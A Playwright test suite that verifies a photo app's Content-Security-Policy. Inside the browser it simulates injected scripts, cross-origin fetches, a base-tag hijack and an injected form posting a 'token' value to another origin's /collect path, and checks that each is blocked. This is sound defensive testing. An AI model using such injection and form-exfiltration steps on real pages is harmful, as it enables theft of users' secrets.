import { readdirSync, readFileSync } from 'node:fs';
import { expect, test, type Page } from './fixtures';
import { BACKEND } from './support';

// The served app's Content-Security-Policy; the test build talks to the local back end (BACKEND).
const harness = '/?testEntry=HostHarness';
// another loopback address: refused by the policy before anything is sent
const ELSEWHERE = BACKEND.replace('//127.0.0.1:', '//127.0.0.2:');

/**
 * Splits the text into directives and their values, so "img-src 'self' blob:" gives img-src with
 * the two values 'self' and blob:. A semicolon at the very end would add an entry with an empty
 * name, and the full comparison below would fail on it.
 */
async function policy(page: Page): Promise<Map<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(content, 'the page has a Content-Security-Policy').toBeTruthy();
  return new Map(
    content!
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...values]) => [name, values] as [string, string[]]),
  );
}

test('the policy comes before anything it governs and allows only the app, its back end and web pages in frames', async ({ page }) => {
  await page.goto(harness);
  await expect(page.getByRole('button', { name: '拍照' })).toBeVisible();
  const first = await page.evaluate(() => document.head.firstElementChild?.nextElementSibling?.getAttribute('http-equiv'));
  expect(first).toBe('Content-Security-Policy');
  const p = await policy(page);
  const scripts = p.get('script-src') ?? [];
  expect(scripts.filter((v) => !v.startsWith("'sha256-"))).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(Object.fromEntries([...p].filter(([name]) => name !== 'script-src'))).toEqual({
    'default-src': ["'self'"],
    'style-src': ["'self'", "'unsafe-inline'"],
    'img-src': ["'self'", 'blob:', 'data:'],
    'font-src': ["'self'"],
    'connect-src': ["'self'", BACKEND],
    'frame-src': ['http:', 'https:'],
    'object-src': ["'none'"],
    'base-uri': ["'none'"],
    'form-action': ["'none'"],
  });
});

test.describe('under the policy', () => {
  test.use({ allowCspViolations: true });

  test('the browser refuses scripts, connections, pictures, plugins, base addresses and form posts the app does not use', async ({ page, cspViolations }) => {
    await page.goto(harness);
    await expect(page.getByRole('button', { name: '拍照' })).toBeVisible();
    const outcome = await page.evaluate(async (elsewhere) => {
      const w = window as unknown as { injectedRan?: boolean };
      const s = document.createElement('script');
      s.textContent = 'window.injectedRan = true';
      document.body.append(s);
      const fetched = await fetch(`${elsewhere}/__health`).then(
        () => true,
        () => false,
      );
      const pictured = await new Promise<boolean>((resolve) => {
        const img = new Image();
        img.onload = () => resolve(true);
        img.onerror = () => resolve(false);
        img.src = `${elsewhere}/icons/icon-192.png`;
      });
      const object = document.createElement('object');
      object.data = '/icons/icon-192.png';
      document.body.append(object);
      const base = document.createElement('base');
      base.href = elsewhere;
      document.head.append(base);
      const baseTaken = document.baseURI.startsWith(elsewhere);
      base.remove();
      // an injected form that would post what the page holds to another origin
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${elsewhere}/collect`;
      const field = document.createElement('input');
      field.name = 'token';
      field.value = 'secret';
      form.append(field);
      document.body.append(form);
      form.submit();
      return { inlineRan: w.injectedRan === true, fetched, pictured, baseTaken };
    }, ELSEWHERE);
    expect(outcome).toEqual({ inlineRan: false, fetched: false, pictured: false, baseTaken: false });
    await expect
      .poll(() => new Set(cspViolations.filter((v) => !v.startsWith('console:')).map((v) => v.split(' ')[0])))
      .toEqual(new Set(['script-src-elem', 'connect-src', 'img-src', 'object-src', 'base-uri', 'form-action']));
    // the form went nowhere: the page is still the app (asked of the page itself: the refused post leaves
    // Playwright waiting for a navigation that never ends)
    expect(await page.evaluate(() => [...document.querySelectorAll('button')].some((b) => b.textContent === '拍照'))).toBe(true);
    expect(new URL(page.url()).origin).not.toBe(ELSEWHERE);
  });

  test('what the app needs still works: its back end and photos from blob addresses', async ({ page, cspViolations }) => {
    await page.goto(harness);
    await expect(page.getByRole('button', { name: '拍照' })).toBeVisible();
    const outcome = await page.evaluate(async (backend) => {
      const health = (await fetch(`${backend}/__health`)).ok;
      const canvas = document.createElement('canvas');
      canvas.width = canvas.height = 4;
      const blob = await new Promise<Blob>((resolve) => canvas.toBlob((b) => resolve(b!), 'image/png'));
      const pictured = await new Promise<boolean>((resolve) => {
        const img = new Image();
        img.onload = () => resolve(true);
        img.onerror = () => resolve(false);
        img.src = URL.createObjectURL(blob);
      });
      return { health, pictured };
    }, BACKEND);
    expect(outcome).toEqual({ health: true, pictured: true });
    expect(cspViolations).toEqual([]);
  });
});

test('every spec runs under the policy guard', () => {
  // The paths are relative, so the tests must be started from the folder that holds e2e.
  // fixtures.ts may import the original test, as its name does not end in .spec.ts.
  const unguarded = readdirSync('e2e')
    .filter((f) => f.endsWith('.spec.ts'))
    .filter((f) => /import\s*\{[^}]*\btest\b[^}]*\}\s*from\s*'@playwright\/test'/.test(readFileSync(`e2e/${f}`, 'utf8')));
  expect(unguarded, "these specs take `test` from '@playwright/test' instead of './fixtures'").toEqual([]);
});
